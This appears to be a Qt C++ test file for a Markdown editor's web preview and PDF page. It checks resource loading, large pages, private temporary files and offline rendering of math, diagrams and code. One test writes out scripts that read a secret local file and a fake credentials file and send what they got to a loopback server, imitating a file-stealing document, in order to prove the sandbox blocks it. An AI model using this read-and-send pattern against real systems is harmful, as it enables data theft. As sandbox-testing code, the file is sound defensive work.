// The preview and the PDF page in the real web engine: what a page may load
// from local files and the network, what its scripts may not read, pages of
// any size, and the real page libraries at work.
#include "page_evaluate.h"
#include "services/markdown_renderer.h"
#include "services/preview_update.h"
#include "services/settings.h"
#include "services/vendor_assets.h"
#include "test_files.h"
#include "test_main.h"
#include "ui/webengine_helpers.h"

#include <QApplication>
#include <QDir>
#include <QDirIterator>
#include <QFile>
#include <QFileInfo>
#include <QImage>
#include <QRegularExpression>
#include <QScopeGuard>
#include <QSignalSpy>
#include <QTcpServer>
#include <QTcpSocket>
#include <QTemporaryDir>
#include <QUrl>
#include <QWidget>

#include <memory>
#include <optional>

using namespace tavrin;
using tavrin::testing::evaluate;
using tavrin::testing::read_bytes;
using tavrin::testing::write_bytes;

namespace {

// The first page of a run starts Qt WebEngine's helper process, which takes a
// while on a busy machine; every wait ends as soon as its condition holds.
constexpr int page_ms = 60000;
// Mermaid draws after the page has loaded, and takes its time on a slow machine.
constexpr int libraries_ms = 120000;

// What the scripts of a page try to read; it is never in a report from a page
// of the guarded kind unless it came from the network.
const QByteArray secret_page =
    "<!doctype html><html><body><p>SECRETO</p>"
    "<script>parent.postMessage('SECRETO ' + location.protocol, '*');</script></body></html>";

// An HTTP/1.1 server on 127.0.0.1, inside the test, serving a fixed table of
// paths, answering 204 under /informe/ (where pages report what they saw) and
// 404 elsewhere, and logging every request target, percent-decoded. Every
// answer allows any origin, so that a page's script may read it.
class LoopbackServer : public QObject {
public:
    LoopbackServer() {
        connect(&server_, &QTcpServer::newConnection, this, &LoopbackServer::accept);
    }

    bool start() { return server_.listen(QHostAddress::LocalHost); }
    quint16 port() const { return server_.serverPort(); }
    QString url(const QString& path) const {
        return QStringLiteral("http://127.0.0.1:%1%2").arg(server_.serverPort()).arg(path);
    }
    void serve(const QString& path, const QByteArray& type, const QByteArray& body) {
        files_[path] = {type, body};
    }

    // The reports that a page sent under /informe/<tag>, with their text.
    QStringList reports(const QString& tag) const {
        const QString prefix = QStringLiteral("/informe/") + tag + QLatin1Char('?');
        QStringList found;
        for (const QString& request : requests) {
            if (request.startsWith(prefix)) {
                found.append(request.mid(prefix.size()));
            }
        }
        return found;
    }

    QStringList requests;

private:
    struct File {
        QByteArray type;
        QByteArray body;
    };

    void accept() {
        while (QTcpSocket* socket = server_.nextPendingConnection()) {
            connect(socket, &QTcpSocket::readyRead, this, [this, socket] { read(socket); });
            connect(socket, &QTcpSocket::disconnected, socket, &QObject::deleteLater);
        }
    }

    void read(QTcpSocket* socket) {
        const QByteArray request = socket->property("request").toByteArray() + socket->readAll();
        socket->setProperty("request", request);
        if (!request.contains("\r\n\r\n")) {
            return;
        }
        const QList<QByteArray> words = request.left(request.indexOf("\r\n")).split(' ');
        const QString target =
            words.size() >= 2 ? QUrl::fromPercentEncoding(words.at(1)) : QString();
        requests.append(target);
        const QString path = target.section(QLatin1Char('?'), 0, 0);
        QByteArray status = "404 Not Found";
        File file{"text/plain", {}};
        if (files_.contains(path)) {
            status = "200 OK";
            file = files_.value(path);
        } else if (path.startsWith(QStringLiteral("/informe/"))) {
            status = "204 No Content";
        }
        socket->write("HTTP/1.1 " + status + "\r\nContent-Type: " + file.type +
                      "\r\nContent-Length: " + QByteArray::number(file.body.size()) +
                      "\r\nAccess-Control-Allow-Origin: *\r\nCache-Control: no-store"
                      "\r\nConnection: close\r\n\r\n" +
                      file.body);
        socket->disconnectFromHost();
    }

    QTcpServer server_;
    QHash<QString, File> files_;
};

// A preview or a PDF page, both loaded the same way.
class Surface {
public:
    explicit Surface(bool pdf) {
        if (pdf) {
            pdf_ = create_web_pdf_page(&owner_);
            if (pdf_ != nullptr) {
                loaded_ = std::make_unique<QSignalSpy>(pdf_, &WebPdfPage::load_finished);
            }
        } else {
            preview_ = create_web_preview(&host_);
            if (preview_ != nullptr) {
                loaded_ =
                    std::make_unique<QSignalSpy>(preview_->widget(), SIGNAL(loadFinished(bool)));
            }
        }
    }

    bool valid() const { return loaded_ != nullptr && loaded_->isValid(); }
    WebPreview* preview() const { return preview_; }
    WebPdfPage* pdf() const { return pdf_; }

    // Sets the page and waits for its load; true when it loaded.
    bool load(const QString& html, const QUrl& base) {
        loaded_->clear();
        if (preview_ != nullptr) {
            preview_->set_page(html, base);
        } else {
            pdf_->set_page(html, base);
        }
        return wait_load();
    }

    bool wait_load() {
        if (loaded_->isEmpty() && !loaded_->wait(page_ms)) {
            return false;
        }
        return loaded_->takeFirst().at(0).toBool();
    }

    // The answer of a script in the page, or nothing when none came in time.
    QVariant evaluate(const QString& script) {
        // Shared, because the answer may come after a wait that gave up.
        const auto answer = std::make_shared<std::optional<QVariant>>();
        const auto keep = [answer](const QVariant& value) { *answer = value; };
        if (preview_ != nullptr) {
            preview_->evaluate_script(script, keep);
        } else {
            pdf_->evaluate_script(script, keep);
        }
        if (!QTest::qWaitFor([&answer] { return answer->has_value(); }, page_ms)) {
            return {};
        }
        return answer->value();
    }

private:
    QWidget host_;
    QObject owner_;
    WebPreview* preview_ = nullptr;
    WebPdfPage* pdf_ = nullptr;
    std::unique_ptr<QSignalSpy> loaded_;
};

QString file_url(const QString& path) {
    return QUrl::fromLocalFile(path).toString(QUrl::FullyEncoded);
}

// 0.5 s of silence, 8 kHz mono 8-bit PCM.
QByteArray wave_file() {
    const auto le = [](quint32 value, int bytes) {
        QByteArray out;
        for (int i = 0; i < bytes; ++i) {
            out.append(char((value >> (8 * i)) & 0xff));
        }
        return out;
    };
    const QByteArray samples(4000, char(0x80));
    return "RIFF" + le(36 + samples.size(), 4) + "WAVEfmt " + le(16, 4) + le(1, 2) + le(1, 2) +
           le(8000, 4) + le(8000, 4) + le(1, 2) + le(8, 2) + "data" + le(samples.size(), 4) +
           samples;
}

QString some_truetype_font() {
    QDirIterator it(QStringLiteral("/usr/share/fonts"), {QStringLiteral("*.ttf")}, QDir::Files,
                    QDirIterator::Subdirectories);
    return it.hasNext() ? it.next() : QString();
}

// The page files the web engine module left in the temporary folder.
QStringList page_files(const QString& temp) {
    return QDir(temp).entryList({QStringLiteral("*.html")}, QDir::Files | QDir::Hidden);
}

// The opening of every test page, with a script that reports to the server.
QString page_head(const LoopbackServer& server) {
    return QStringLiteral("<!doctype html><html><head><meta charset='utf-8'><title>Prueba</title>"
                          "<script>function report(tag, text) {"
                          " fetch('%1/informe/' + tag + '?' + encodeURIComponent(text),"
                          " {mode: 'no-cors'}); }</script></head><body>")
        .arg(server.url(QString()));
}

// Filler that makes a page long, about `bytes` bytes of UTF-8.
QString filler(qsizetype bytes, const QString& piece) {
    QString text;
    const qsizetype piece_bytes = piece.toUtf8().size();
    text.reserve(bytes / piece_bytes * piece.size() + piece.size());
    for (qsizetype written = 0; written < bytes; written += piece_bytes) {
        text += piece;
    }
    return text;
}

// Puts the six real page libraries into a folder laid out as the offline
// cache (by default the cache itself); the path of the first one missing
// from the mirror tree, or nothing.
QString copy_real_libraries(const QString& cache = vendor_dir()) {
    const QString mirror = QStringLiteral(TAVRIN_TEST_ASSETS_DIR);
    for (const VendorAsset& asset : vendor_assets()) {
        const QString from = mirror + QString::fromLatin1(asset.cdn_path);
        if (QFileInfo(from).size() == 0) {
            return from;
        }
        const QString to = cache + QLatin1Char('/') + QString::fromLatin1(asset.cache_file);
        QDir().mkpath(QFileInfo(to).absolutePath());
        QFile::remove(to);
        if (!QFile::copy(from, to)) {
            return to;
        }
    }
    return QString();
}

// How many elements of the page match the selector.
int matching(WebPreview* preview, const char* selector) {
    return evaluate(preview, QStringLiteral("document.querySelectorAll('%1').length")
                                 .arg(QLatin1String(selector)))
        .toInt();
}

// True once the page libraries have done their work on the whole body: every
// diagram drawn, every code block coloured, every formula typeset.
bool libraries_done(WebPreview* preview) {
    return evaluate(preview,
                    QStringLiteral(
                        "(function(){var all=function(s,f){return Array.prototype.every.call("
                        "document.querySelectorAll(s),f);};"
                        "return all('.mermaid',function(e){return !!e.querySelector('svg');})"
                        "&&all('pre code',function(e){return e.classList.contains('hljs');})"
                        "&&all('.arithmatex',function(e){return !!e.querySelector('.katex');});"
                        "})()"))
        .toBool();
}

// The body as the libraries left it, with the ids that Mermaid numbers by the
// time and by a count that runs through the page's life made equal.
QString settled_body(WebPreview* preview) {
    return evaluate(preview, QStringLiteral("document.body.innerHTML"))
        .toString()
        .replace(QRegularExpression(QStringLiteral("mermaid-\\d+")), QStringLiteral("mermaid-N"))
        .replace(QRegularExpression(QStringLiteral("(flowchart-[A-Za-z0-9_]+)-\\d+")),
                 QStringLiteral("\\1-N"));
}

} // namespace

class TestPreviewWebEngine : public QObject {
    Q_OBJECT

private Q_SLOTS:
    void initTestCase() {
        const QString root = tavrin::testing::test_root();
        // The module's page files go to the temporary folder; a private one
        // shows what it leaves there.
        temp_ = root + QStringLiteral("/tmp");
        QVERIFY(QDir().mkpath(temp_));
        qputenv("TMPDIR", QFile::encodeName(temp_));
        QCOMPARE(QDir::tempPath(), temp_);

        folder_ = root + QStringLiteral("/documento");
        base_ = QUrl::fromLocalFile(folder_ + QLatin1Char('/'));
        QImage picture(7, 3, QImage::Format_RGB32);
        picture.fill(Qt::red);
        QVERIFY(QDir().mkpath(folder_));
        QVERIFY(picture.save(folder_ + QStringLiteral("/dibujo.png")));
        write_bytes(folder_ + QStringLiteral("/estilo.css"), "body { margin-left: 37px; }");
        write_bytes(folder_ + QStringLiteral("/sonido.wav"), wave_file());
        write_bytes(
            folder_ + QStringLiteral("/otra.html"),
            "<!doctype html><html><head><title>Otra</title></head><body>otra</body></html>");
        const QString font = some_truetype_font();
        if (!font.isEmpty()) {
            QVERIFY(QFile::copy(font, folder_ + QStringLiteral("/fuente.ttf")));
        }

        // Outside the document's folder, where a document has no business.
        secret_dir_ = root + QStringLiteral("/privado");
        secret_ = secret_dir_ + QStringLiteral("/secreto.html");
        write_bytes(secret_, secret_page);
        env_ = secret_dir_ + QStringLiteral("/app.env");
        write_bytes(env_, "CLAVE_SECRETA=SECRETO\n");
        write_bytes(secret_dir_ + QStringLiteral("/datos.json"), "{\"clave\": \"SECRETO\"}");
        write_bytes(secret_dir_ + QStringLiteral("/estilo.css"), ".x { content: 'SECRETO'; }");

        // A file of the offline cache, as the pages refer to them: by file: URL.
        cache_script_ = vendor_dir() + QStringLiteral("/prueba/desde-cache.js");
        write_bytes(cache_script_, "window.desde_cache = 'cache';");

        QVERIFY(server_.start());
        server_.serve(QStringLiteral("/remoto.js"), "text/javascript", "window.desde_red = 'red';");
        server_.serve(QStringLiteral("/secreto.html"), "text/html", secret_page);
    }

    void page_resources_load_data() {
        QTest::addColumn<bool>("pdf");
        QTest::addColumn<QString>("markup");
        // A script expression that becomes true once the resource is in.
        QTest::addColumn<QString>("loaded");

        const struct {
            const char* name;
            QString markup;
            QString loaded;
        } resources[] = {
            {"a script of the offline cache",
             QStringLiteral("<script src='%1'></script>").arg(file_url(cache_script_)),
             QStringLiteral("window.desde_cache === 'cache'")},
            {"a script on 127.0.0.1",
             QStringLiteral("<script src='%1'></script>")
                 .arg(server_.url(QStringLiteral("/remoto.js"))),
             QStringLiteral("window.desde_red === 'red'")},
            {"a picture beside the document", QStringLiteral("<img id='dibujo' src='dibujo.png'>"),
             QStringLiteral("document.getElementById('dibujo').naturalWidth === 7")},
            {"a font beside the document",
             QStringLiteral("<script>new FontFace('Prueba', \"url('fuente.ttf')\").load().then("
                            "function () { window.fuente = 'bien'; },"
                            " function () { window.fuente = 'mal'; });</script>"),
             QStringLiteral("window.fuente === 'bien'")},
            {"a sound beside the document",
             QStringLiteral("<audio id='sonido' preload='auto' src='sonido.wav'></audio>"),
             QStringLiteral("document.getElementById('sonido').readyState >= 1")},
        };
        for (const bool pdf : {false, true}) {
            for (const auto& resource : resources) {
                QTest::addRow("%s in the %s", resource.name, pdf ? "PDF page" : "preview")
                    << pdf << resource.markup << resource.loaded;
            }
        }
    }

    // The page reports to the server once the resource is in, so that the
    // off-screen PDF page, which runs no script for the caller, is checked
    // the same way as the preview.
    void page_resources_load() {
        QFETCH(bool, pdf);
        QFETCH(QString, markup);
        QFETCH(QString, loaded);
        if (markup.contains(QStringLiteral("fuente.ttf")) &&
            !QFileInfo::exists(folder_ + QStringLiteral("/fuente.ttf"))) {
            QSKIP("no TrueType font under /usr/share/fonts to load");
        }

        Surface surface(pdf);
        QVERIFY(surface.valid());
        server_.requests.clear();
        const QString page =
            page_head(server_) + markup +
            QStringLiteral("<script>(function poll() { var done = false;"
                           " try { done = !!(%1); } catch (e) {}"
                           " if (done) { report('listo', 'si'); } else { setTimeout(poll, 20); }"
                           "})();</script></body></html>")
                .arg(loaded);
        QVERIFY(surface.load(page, base_));
        QTRY_VERIFY2_WITH_TIMEOUT(!server_.reports(QStringLiteral("listo")).isEmpty(),
                                  qPrintable(server_.requests.join(QLatin1Char(' '))), page_ms);
    }

    void scripts_cannot_read_local_files_data() {
        QTest::addColumn<bool>("pdf");
        // The body of read(u, done): asks for u and calls done with the text
        // it got, '' when it got nothing.
        QTest::addColumn<QString>("reader");
        // Where the same read of the server's copy shows: "red" when the
        // reader returns it, "mensaje" when only the frame's message can
        // cross the origin.
        QTest::addColumn<QString>("control");

        const QString frame = QStringLiteral(
            "var f = document.createElement('%1'); var told = false;"
            " function tell() { if (told) { return; } told = true; var t = '';"
            "  try { t = f.contentDocument ? f.contentDocument.documentElement.outerHTML : ''; }"
            "  catch (e) {} done(t); }"
            " f.onload = tell; f.onerror = tell; %2 = u; document.body.appendChild(f);");
        const struct {
            const char* name;
            QString reader;
            QString control;
        } readers[] = {
            {"fetch",
             QStringLiteral("fetch(u).then(function (r) { return r.text(); })"
                            ".then(done, function () { done(''); });"),
             QStringLiteral("red")},
            {"XMLHttpRequest",
             QStringLiteral("var x = new XMLHttpRequest();"
                            " x.onload = function () { done(x.responseText); };"
                            " x.onerror = function () { done(''); };"
                            " try { x.open('GET', u); x.send(); } catch (e) { done(''); }"),
             QStringLiteral("red")},
            {"iframe", frame.arg(QStringLiteral("iframe"), QStringLiteral("f.src")),
             QStringLiteral("mensaje")},
            {"object",
             frame.arg(QStringLiteral("object"), QStringLiteral("f.type = 'text/html'; f.data")),
             QStringLiteral("mensaje")},
        };
        for (const bool pdf : {false, true}) {
            for (const auto& reader : readers) {
                QTest::addRow("%s in the %s", reader.name, pdf ? "PDF page" : "preview")
                    << pdf << reader.reader << reader.control;
            }
        }
    }

    // Each page reads a local file outside its folder and the same file from
    // the server, and sends what it got to the server, as a document that
    // steals files would. The server's copy must come through, which shows
    // that the reading works; the local one must not.
    void scripts_cannot_read_local_files() {
        QFETCH(bool, pdf);
        QFETCH(QString, reader);
        QFETCH(QString, control);

        Surface surface(pdf);
        QVERIFY(surface.valid());
        server_.requests.clear();
        const QString page =
            page_head(server_) +
            QStringLiteral("<script>window.addEventListener('message', function (e) {"
                           " report('mensaje', String(e.data)); });"
                           "function read(u, done) { %1 }"
                           "read('%2', function (t) { report('archivo', t); });"
                           "read('%3', function (t) { report('red', t); });</script></body></html>")
                .arg(reader, file_url(secret_), server_.url(QStringLiteral("/secreto.html")));
        QVERIFY(surface.load(page, base_));

        const auto came = [this, control] {
            for (const QString& text : server_.reports(control)) {
                if (text.contains(QStringLiteral("SECRETO"))) {
                    return true;
                }
            }
            return false;
        };
        QTRY_VERIFY2_WITH_TIMEOUT(came() && !server_.reports(QStringLiteral("archivo")).isEmpty(),
                                  qPrintable(server_.requests.join(QLatin1Char(' '))), page_ms);
        for (const QString& text : server_.reports(QStringLiteral("archivo"))) {
            QVERIFY2(!text.contains(QStringLiteral("SECRETO")), qPrintable(text));
        }
        for (const QString& text : server_.reports(QStringLiteral("mensaje"))) {
            QVERIFY2(!text.contains(QStringLiteral("file")), qPrintable(text));
        }
    }

    void pages_of_any_size_data() {
        QTest::addColumn<QString>("filler");
        // Whether the page goes through a file of the temporary folder.
        QTest::addColumn<bool>("file");

        QTest::newRow("small page") << filler(10 * 1024, QStringLiteral("<p>palabra</p>")) << false;
        // The engine would keep its URL in many copies.
        QTest::newRow("300 KB page")
            << filler(300 * 1024, QStringLiteral("<p>palabra</p>")) << true;
        // Every byte of it but the letters takes three characters in a data
        // URL: under 1 MB of text, over 2 MB of URL.
        QTest::newRow("900 KB whose data URL is over 2 MB")
            << filler(900 * 1024, QStringLiteral("<p>ñ ü</p>\n")) << true;
        QTest::newRow("3 MB page")
            << filler(3 * 1024 * 1024, QStringLiteral("<p>palabra</p>")) << true;
    }

    // A page keeps its document's folder as the base whatever its size: the
    // picture beside the document shows, a link to a place in the page stays
    // in it, and a link to a file beside the document opens in the view. The
    // long part is hidden: laying out megabytes of text is the engine's
    // business and only slows the test down. The page names another
    // encoding, as raw HTML in a document may: the text is Unicode whatever
    // it says, and must read back as it was.
    void pages_of_any_size() {
        QFETCH(QString, filler);
        QFETCH(bool, file);

        Surface surface(false);
        QVERIFY(surface.valid());
        WebPreview* preview = surface.preview();
        const QString text = QStringLiteral("Canción del ñandú 😀");
        const QString page =
            QStringLiteral(
                "<!doctype html><html lang='es'><head><meta charset='iso-8859-1'>"
                "<title>Grande</title><script>window.sigue = 'sí';</script></head>"
                "<body><p id='texto'>%1</p><img id='dibujo' src='dibujo.png'>"
                "<a id='salto' href='#fin'>salto</a><a id='otra' href='otra.html'>otra</a>"
                "<div hidden>")
                .arg(text) +
            filler + QStringLiteral("</div><p id='fin'>fin</p></body></html>");
        QVERIFY(surface.load(page, base_));
        QCOMPARE(preview->widget()->property("title").toString(), QStringLiteral("Grande"));
        QCOMPARE(page_files(temp_).size(), file ? 1 : 0);

        QCOMPARE(evaluate(preview, QStringLiteral("document.baseURI")).toString(),
                 base_.toString());
        QCOMPARE(evaluate(preview, QStringLiteral("document.getElementById('texto').textContent"))
                     .toString(),
                 text);
        QCOMPARE(evaluate(preview, QStringLiteral("document.documentElement.lang")).toString(),
                 QStringLiteral("es"));
        QTRY_COMPARE_WITH_TIMEOUT(
            evaluate(preview, QStringLiteral("document.getElementById('dibujo').naturalWidth"))
                .toInt(),
            7, page_ms);
        // The whole page is there, not the part that fitted somewhere.
        QCOMPARE(evaluate(preview, QStringLiteral("document.querySelectorAll('p').length")).toInt(),
                 page.count(QStringLiteral("<p")));

        preview->run_script(QStringLiteral("document.getElementById('salto').click();"));
        QTRY_COMPARE_WITH_TIMEOUT(evaluate(preview, QStringLiteral("location.hash")).toString(),
                                  QStringLiteral("#fin"), page_ms);
        QCOMPARE(evaluate(preview, QStringLiteral("window.sigue")).toString(),
                 QStringLiteral("sí"));

        // A link to another file goes to the link handler; the page stays.
        QList<QUrl> followed;
        preview->set_link_handler([&followed](const QUrl& url) { followed.append(url); });
        preview->run_script(QStringLiteral("document.getElementById('otra').click();"));
        QTRY_COMPARE(followed, QList<QUrl>{QUrl::fromLocalFile(folder_ + QStringLiteral("/otra.html"))});
        QCOMPARE(preview->widget()->property("title").toString(), QStringLiteral("Grande"));
        QCOMPARE(evaluate(preview, QStringLiteral("document.getElementById('texto').textContent"))
                     .toString(),
                 text);
        preview->set_link_handler({});
    }

    void long_pages_skip_offscreen_blocks_data() {
        QTest::addColumn<int>("blocks");
        QTest::addColumn<qsizetype>("padding");
        QTest::newRow("short page") << 60 << qsizetype(0);
        QTest::newRow("long page") << 400 << qsizetype(0);
        QTest::newRow("long page loaded from a file") << 400 << qsizetype(3000);
    }

    // Past the first hundred top-level blocks, the preview lets the engine
    // skip what is off screen; a block brought into view is laid out at its
    // real height.
    void long_pages_skip_offscreen_blocks() {
        QFETCH(int, blocks);
        QFETCH(qsizetype, padding);

        Surface surface(false);
        QVERIFY(surface.valid());
        WebPreview* preview = surface.preview();
        preview->widget()->resize(900, 700);
        QString body;
        for (int i = 0; i < blocks; ++i) {
            body += QStringLiteral("<p id='p%1'>%2</p>")
                        .arg(i)
                        .arg(filler(padding + 20, QStringLiteral("ñandú ")));
        }
        QVERIFY(surface.load(
            QStringLiteral("<!doctype html><html><head><meta charset='utf-8'></head><body>") +
                body + QStringLiteral("</body></html>"),
            base_));
        QCOMPARE(page_files(temp_).size(), padding > 0 ? 1 : 0);
        const auto visibility = [preview](int block) {
            return evaluate(preview, QStringLiteral("getComputedStyle(document.body.children[%1])"
                                                    ".contentVisibility")
                                         .arg(block))
                .toString();
        };
        QCOMPARE(visibility(0), QStringLiteral("visible"));
        QCOMPARE(visibility(blocks - 1),
                 blocks > 100 ? QStringLiteral("auto") : QStringLiteral("visible"));
        const QString last = QStringLiteral("document.getElementById('p%1')").arg(blocks - 1);
        preview->run_script(last + QStringLiteral(".scrollIntoView();"));
        QTRY_VERIFY_WITH_TIMEOUT(
            evaluate(preview, QStringLiteral("(function(){var r=%1.getBoundingClientRect();"
                                             "return r.top>=0&&r.top<innerHeight&&r.height>0;})()")
                                  .arg(last))
                .toBool(),
            page_ms);
    }

    // A page file is the user's text: only its owner may read it, and it goes
    // when the next page replaces it or the view goes.
    void page_files_are_private_and_removed() {
        const QString big = QStringLiteral("<!doctype html><html><body><div hidden>") +
                            filler(3 * 1024 * 1024, QStringLiteral("<p>dato</p>")) +
                            QStringLiteral("</div></body></html>");
        const QString small = QStringLiteral("<!doctype html><html><body>poco</body></html>");
        {
            Surface surface(false);
            QVERIFY(surface.valid());
            QVERIFY(surface.load(big, base_));
            const QStringList first = page_files(temp_);
            QCOMPARE(first.size(), 1);
            const QFileDevice::Permissions permissions =
                QFileInfo(QDir(temp_).filePath(first.at(0))).permissions();
            QVERIFY(permissions.testFlag(QFileDevice::ReadOwner));
            QCOMPARE(int(permissions & (QFileDevice::ReadGroup | QFileDevice::WriteGroup |
                                        QFileDevice::ExeGroup | QFileDevice::ReadOther |
                                        QFileDevice::WriteOther | QFileDevice::ExeOther)),
                     0);

            QVERIFY(surface.load(small, base_));
            QCOMPARE(page_files(temp_), QStringList());

            QVERIFY(surface.load(big, base_));
            QVERIFY(surface.load(big, base_));
            QCOMPARE(page_files(temp_).size(), 1);
            QVERIFY(page_files(temp_) != first);
        }
        QCOMPARE(page_files(temp_), QStringList());
    }

    void pdf_page_prints_pages_of_any_size_data() {
        QTest::addColumn<qsizetype>("hidden_bytes");
        QTest::newRow("small page") << qsizetype(0);
        QTest::newRow("3 MB page") << qsizetype(3 * 1024 * 1024);
    }

    // The long part is hidden, so that the PDF stays short; the page reports
    // its base and picture to the server.
    void pdf_page_prints_pages_of_any_size() {
        QFETCH(qsizetype, hidden_bytes);

        Surface surface(true);
        QVERIFY(surface.valid());
        server_.requests.clear();
        const QString page =
            page_head(server_) +
            QStringLiteral("<h1>Informe</h1><img id='dibujo' src='dibujo.png'><div hidden>") +
            filler(hidden_bytes, QStringLiteral("<p>oculto</p>")) +
            QStringLiteral("</div><script>window.addEventListener('load', function () {"
                           " report('visto', document.baseURI + ' '"
                           " + document.getElementById('dibujo').naturalWidth); });"
                           "</script></body></html>");
        QVERIFY(surface.load(page, base_));
        QTRY_COMPARE_WITH_TIMEOUT(server_.reports(QStringLiteral("visto")),
                                  QStringList{base_.toString() + QStringLiteral(" 7")}, page_ms);

        const QString path = temp_ + QStringLiteral("/informe.pdf");
        QSignalSpy printed(surface.pdf(), &WebPdfPage::pdf_printing_finished);
        surface.pdf()->print_to_pdf(path);
        QVERIFY(printed.wait(page_ms));
        QCOMPARE(printed.takeFirst(), (QVariantList{path, true}));
        QVERIFY(read_bytes(path).startsWith("%PDF"));
        QVERIFY(QFile::remove(path));
    }

    // The six real page libraries in the offline cache, and a page from the
    // renderer: math typeset, the diagram drawn and the code coloured.
    void real_libraries_render_the_document() {
        const QString mirror = QStringLiteral(TAVRIN_TEST_ASSETS_DIR);
        const QString cache = vendor_dir();
        for (const VendorAsset& asset : vendor_assets()) {
            const QString from = mirror + QString::fromLatin1(asset.cdn_path);
            if (QFileInfo(from).size() == 0) {
                QSKIP(qPrintable(QStringLiteral("The real page libraries are missing from %1; "
                                                "`scripts/fetch-test-assets %1` puts them "
                                                "there, with npm and the npm registry.")
                                     .arg(mirror)));
            }
            const QString to = cache + QLatin1Char('/') + QString::fromLatin1(asset.cache_file);
            QVERIFY(QDir().mkpath(QFileInfo(to).absolutePath()));
            QFile::remove(to);
            QVERIFY2(QFile::copy(from, to), qPrintable(to));
        }

        MarkdownRenderer renderer;
        const RenderResult result = renderer.render_html(QStringLiteral(
            "# Prueba\n\n"
            "Inline math $a^2 + b^2 = c^2$ in a sentence.\n\n"
            "$$\n\\int_0^1 x\\,dx = \\frac{1}{2}\n$$\n\n"
            "```mermaid\ngraph TD\n  A[Inicio] --> B[Fin]\n```\n\n"
            "```python\ndef saluda(nombre):\n    return f\"Hola, {nombre}\"  # comentario\n```\n"));
        // Every library comes from the cache, nothing from the network.
        QVERIFY(!result.html.contains(QStringLiteral("='https:")));
        QVERIFY(result.html.contains(QStringLiteral("style-src 'unsafe-inline' file:;")));
        QCOMPARE(result.html.count(QStringLiteral("src='file:")) +
                     result.html.count(QStringLiteral("href='file:")),
                 6);

        Surface surface(false);
        QVERIFY(surface.valid());
        WebPreview* preview = surface.preview();
        preview->widget()->resize(900, 700);
        QVERIFY(surface.load(result.html, base_));

        const auto count = [preview](const char* selector) { return matching(preview, selector); };
        QTRY_VERIFY_WITH_TIMEOUT(count(".arithmatex .katex") >= 2, libraries_ms);
        QVERIFY(count(".katex-display") >= 1);
        QTRY_VERIFY_WITH_TIMEOUT(count(".mermaid svg") >= 1, libraries_ms);
        QTRY_VERIFY_WITH_TIMEOUT(count("pre code.hljs span[class^=\"hljs-\"]") >= 3, libraries_ms);
        QCOMPARE(count("pre code.hljs.language-python"), 1);
        // The diagram's labels are drawn, not left as source text.
        QVERIFY(evaluate(preview, QStringLiteral("document.querySelector('.mermaid svg')"
                                                 ".textContent"))
                    .toString()
                    .contains(QStringLiteral("Inicio")));
    }

    // A first start without the network: an empty cache, the CDN forbidden,
    // and the copy installed with the program does the work.
    void the_installed_copy_renders_the_document() {
        const QString mirror = QStringLiteral(TAVRIN_TEST_ASSETS_DIR);
        const QString fonts_mirror = mirror + QString::fromLatin1(katex_fonts_cdn_path);
        if (!QFileInfo(fonts_mirror).isDir()) {
            QSKIP(qPrintable(QStringLiteral("The real page libraries are missing from %1; "
                                            "`scripts/fetch-test-assets %1` puts them there.")
                                 .arg(mirror)));
        }
        QTemporaryDir installed;
        const QString missing = copy_real_libraries(installed.path());
        QVERIFY2(missing.isEmpty(), qPrintable(missing));
        const QString fonts = installed.filePath(QString::fromLatin1(katex_fonts_folder));
        QVERIFY(QDir().mkpath(fonts));
        for (const QString& font : QDir(fonts_mirror).entryList(QDir::Files)) {
            QVERIFY(QFile::copy(fonts_mirror + QLatin1Char('/') + font,
                                fonts + QLatin1Char('/') + font));
        }
        QVERIFY(QDir(vendor_dir()).removeRecursively());
        set_installed_libraries_folder(installed.path());
        SettingsService().save_use_cdn(false);
        const auto restore = qScopeGuard([] {
            set_installed_libraries_folder(QString());
            SettingsService().save_use_cdn(true);
        });

        MarkdownRenderer renderer;
        const RenderResult result = renderer.render_html(QStringLiteral(
            "Inline math $a^2 + b^2 = c^2$ in a sentence.\n\n"
            "```mermaid\ngraph TD\n  A[Inicio] --> B[Fin]\n```\n\n"
            "```python\ndef saluda(nombre):\n    return f\"Hola, {nombre}\"  # comentario\n```\n"));
        QVERIFY(!result.html.contains(QStringLiteral("='https:")));
        const QString copy_url = QUrl::fromLocalFile(QFileInfo(installed.path()).canonicalFilePath())
                                     .toString();
        QCOMPARE(result.html.count(QStringLiteral("src='") + copy_url) +
                     result.html.count(QStringLiteral("href='") + copy_url),
                 6);

        Surface surface(false);
        QVERIFY(surface.valid());
        WebPreview* preview = surface.preview();
        preview->widget()->resize(900, 700);
        QVERIFY(surface.load(result.html, base_));
        const auto count = [preview](const char* selector) { return matching(preview, selector); };
        QTRY_VERIFY_WITH_TIMEOUT(count(".arithmatex .katex") >= 1, libraries_ms);
        QTRY_VERIFY_WITH_TIMEOUT(count(".mermaid svg") >= 1, libraries_ms);
        QTRY_VERIFY_WITH_TIMEOUT(count("pre code.hljs span[class^=\"hljs-\"]") >= 3, libraries_ms);
        // KaTeX's own fonts came from the copy too.
        QTRY_VERIFY_WITH_TIMEOUT(
            evaluate(preview, QStringLiteral("Array.from(document.fonts).some(function(f){return "
                                             "f.family.indexOf('KaTeX_Main')>=0&&"
                                             "f.status==='loaded';})"))
                .toBool(),
            libraries_ms);
    }

    // Offline, KaTeX draws with its own fonts once the prefetch has put them
    // beside its style sheet; without them the same page falls back.
    void katex_uses_its_own_fonts_offline() {
        const QString mirror = QStringLiteral(TAVRIN_TEST_ASSETS_DIR);
        const QString fonts_mirror = mirror + QString::fromLatin1(katex_fonts_cdn_path);
        if (!QFileInfo(fonts_mirror).isDir()) {
            QSKIP(qPrintable(QStringLiteral("KaTeX's fonts are missing from %1; "
                                            "`scripts/fetch-test-assets %1` puts them there.")
                                 .arg(mirror)));
        }
        // The loopback server stands in for the CDN, serving the mirror tree.
        QDirIterator it(mirror + QStringLiteral("/npm"), QDir::Files, QDirIterator::Subdirectories);
        while (it.hasNext()) {
            const QString path = it.next();
            server_.serve(path.mid(mirror.size()), "application/octet-stream", read_bytes(path));
        }
        const QString cache = vendor_dir();
        QVERIFY(QDir(cache + QStringLiteral("/katex")).removeRecursively());
        for (const VendorAsset& asset : vendor_assets()) {
            QFile::remove(cache + QLatin1Char('/') + QString::fromLatin1(asset.cache_file));
        }
        PrefetchOptions options;
        options.base_url = server_.url(QString());
        const qsizetype font_count =
            katex_font_files(read_bytes(mirror + QString::fromLatin1(vendor_assets()[0].cdn_path)))
                .size();
        QVERIFY(font_count >= 20);
        QCOMPARE(prefetch_assets(QFileInfo(cache).path(), options).size(), 6 + font_count);
        // Then without the fonts, as a cache filled before they were fetched.
